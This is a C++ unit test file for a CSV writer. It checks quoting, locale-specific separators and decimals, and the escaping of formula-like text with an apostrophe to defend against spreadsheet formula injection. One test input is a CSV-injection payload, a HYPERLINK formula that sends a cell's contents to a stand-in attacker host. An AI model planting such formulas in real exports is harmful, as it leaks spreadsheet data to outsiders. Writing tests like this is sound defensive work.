#include <gtest/gtest.h>

#include "core/csvwriter.h"
#include "tests/support/csvparser.h"

namespace {

// One field as the writer puts it into the file, and as a CSV reader then reads it back.
TEST(CsvWriter, TextThatStartsAFormulaIsWrittenAsTextAndNumbersStayNumbers)
{
    const struct
    {
        const char* name;
        bool number;
        QString value;
        QByteArray written;
    } cases[] = {
        {"plain text", false, QStringLiteral("Chalk"), "Chalk"},
        {"empty text", false, QString(), ""},
        {"comma", false, QStringLiteral("Chips, salted"), "\"Chips, salted\""},
        {"quote", false, QStringLiteral("12\" cue"), "\"12\"\" cue\""},
        {"line break", false, QStringLiteral("a\nb"), "\"a\nb\""},
        {"formula", false, QStringLiteral("=1+1"), "\"'=1+1\""},
        {"formula with quotes", false,
         QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"Click\")"),
         "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Click\"\")\""},
        {"plus", false, QStringLiteral("+41 22"), "\"'+41 22\""},
        {"minus in text", false, QStringLiteral("-5 off"), "\"'-5 off\""},
        {"at", false, QStringLiteral("@SUM(A1)"), "\"'@SUM(A1)\""},
        {"tab", false, QStringLiteral("\t=1"), "\"'\t=1\""},
        {"carriage return", false, QStringLiteral("\r=1"), "\"'\r=1\""},
        {"equals inside", false, QStringLiteral("a=b"), "a=b"},
        {"negative amount", true, QStringLiteral("-12.50"), "-12.50"},
        {"amount", true, QStringLiteral("1234.50"), "1234.50"},
        {"count", true, QStringLiteral("7"), "7"},
        {"no figure", true, QString(), ""},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        CsvWriter csv;
        if (c.number)
            csv.number(c.value);
        else
            csv.text(c.value);
        csv.endRecord();
        EXPECT_EQ(csv.bytes(), c.written + "\r\n");
        // Read back, a guarded text is the text behind one apostrophe, nothing else lost.
        const QList<QStringList> records = parseCsv(csv.bytes());
        ASSERT_EQ(records.size(), 1);
        ASSERT_EQ(records[0].size(), 1);
        const bool guarded = c.written.startsWith("\"'");
        EXPECT_EQ(records[0][0], guarded ? QLatin1Char('\'') + c.value : c.value);
    }
}

TEST(CsvWriter, RecordsAndTheHallsSeparators)
{
    CsvWriter plain;
    plain.text(QStringLiteral("Item")).text(QStringLiteral("Sold")).endRecord();
    plain.text(QStringLiteral("=EVIL")).number(QStringLiteral("-3.25")).endRecord();
    EXPECT_EQ(plain.bytes(), QByteArray("Item,Sold\r\n\"'=EVIL\",-3.25\r\n"));

    // A hall that writes 3,25 lists its fields with semicolons: a comma no longer needs
    // quotes, a semicolon does, and the decimal point of every number follows.
    CsvWriter european({u';', u','});
    european.text(QStringLiteral("a, b")).text(QStringLiteral("x;y"))
        .number(QStringLiteral("-3.25")).endRecord();
    EXPECT_EQ(european.bytes(), QByteArray("a, b;\"x;y\";-3,25\r\n"));

    // The hall's own options, byte-order mark included, come from its format in one place.
    HallFormat hall;
    hall.decimalSeparator = u',';
    hall.csvByteOrderMark = true;
    CsvWriter forHall(CsvWriter::optionsFor(hall));
    forHall.text(QStringLiteral("@x")).number(QStringLiteral("1.5")).endRecord();
    EXPECT_EQ(forHall.bytes(), QByteArray("\xEF\xBB\xBF\"'@x\";1,5\r\n"));
}

} // namespace
